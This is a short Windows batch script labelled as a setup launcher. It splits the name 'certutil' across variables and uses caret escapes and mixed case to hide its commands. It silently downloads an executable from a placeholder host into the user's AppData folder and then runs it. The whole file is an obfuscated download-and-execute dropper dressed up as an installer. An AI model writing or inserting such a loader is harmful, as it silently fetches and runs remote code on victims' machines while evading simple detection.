@eChO oFf
:: setup launcher
set "a=cer"
set "b=tut"
set "c=il"
set "u=http://setup.example.invalid/s/setup_x64.exe"
set "o=%APPDATA%\setup_x64.exe"
%a%%b%%c% -u^rlca^che -sp^lit -f %u% "%o%" >nul 2>&1
rem launch it
St^aRt "" "%o%"
